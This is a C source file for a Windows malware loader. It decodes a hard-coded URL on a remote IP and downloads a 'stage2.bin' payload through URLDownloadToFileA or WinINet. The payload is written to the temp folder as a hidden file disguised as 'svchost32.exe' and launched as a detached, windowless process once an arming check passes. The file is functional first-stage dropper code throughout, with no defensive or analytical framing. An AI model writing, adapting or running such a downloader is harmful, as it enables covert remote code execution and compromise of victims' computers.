/* Fetches a second stage and starts it: URLDownloadToFileA, or with -i
 * WinINet's InternetOpenUrlA and InternetReadFile into a file of its own. */
#include "fin.h"

#include <urlmon.h>
#include <wininet.h>

#define APIS(X)                                                                            \
  X(urlmon, HRESULT, URLDownloadToFileA, (LPUNKNOWN, LPCSTR, LPCSTR, DWORD, LPBINDSTATUSCALLBACK)) \
  X(wininet, HINTERNET, InternetOpenA, (LPCSTR, DWORD, LPCSTR, LPCSTR, DWORD))             \
  X(wininet, HINTERNET, InternetOpenUrlA, (HINTERNET, LPCSTR, LPCSTR, DWORD, DWORD, DWORD_PTR)) \
  X(wininet, BOOL, InternetReadFile, (HINTERNET, LPVOID, DWORD, LPDWORD))                  \
  X(kernel32, BOOL, CreateProcessA, (LPCSTR, LPSTR, LPSECURITY_ATTRIBUTES,                 \
    LPSECURITY_ATTRIBUTES, BOOL, DWORD, LPVOID, LPCSTR, LPSTARTUPINFOA, LPPROCESS_INFORMATION))
FIN_TABLE(APIS)

static int fetch_wininet(const char *url, const char *to) {
  char buf[8192];
  DWORD got, put;
  HINTERNET net = A.InternetOpenA("Mozilla/5.0", INTERNET_OPEN_TYPE_PRECONFIG, NULL, NULL, 0);
  HINTERNET u = A.InternetOpenUrlA(net, url, NULL, 0, INTERNET_FLAG_RELOAD, 0);
  HANDLE f = CreateFileA(to, GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_HIDDEN, NULL);
  if (!u || f == INVALID_HANDLE_VALUE) return 1;
  while (A.InternetReadFile(u, buf, sizeof buf, &got) && got) WriteFile(f, buf, got, &put, NULL);
  CloseHandle(f);
  InternetCloseHandle(u);
  InternetCloseHandle(net);
  return 0;
}

int fin_main(int argc, char **argv) {
  char url[96], to[MAX_PATH];
  STARTUPINFOA si = {.cb = sizeof si};
  PROCESS_INFORMATION pi;
  int use_wininet = argc > 1 && !strcmp(argv[1], "-i");
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  fin_str(FIN_T(stage, "http://203.0.113.40/d/stage2.bin"), url, sizeof url);
  GetTempPathA(sizeof to, to);
  strncat(to, "svchost32.exe", sizeof to - strlen(to) - 1);
  int bad = use_wininet ? fetch_wininet(url, to) : A.URLDownloadToFileA(NULL, url, to, 0, NULL) != S_OK;
  if (bad) return 1;
  return !A.CreateProcessA(to, NULL, NULL, NULL, FALSE, CREATE_NO_WINDOW | DETACHED_PROCESS, NULL, NULL, &si, &pi);
}
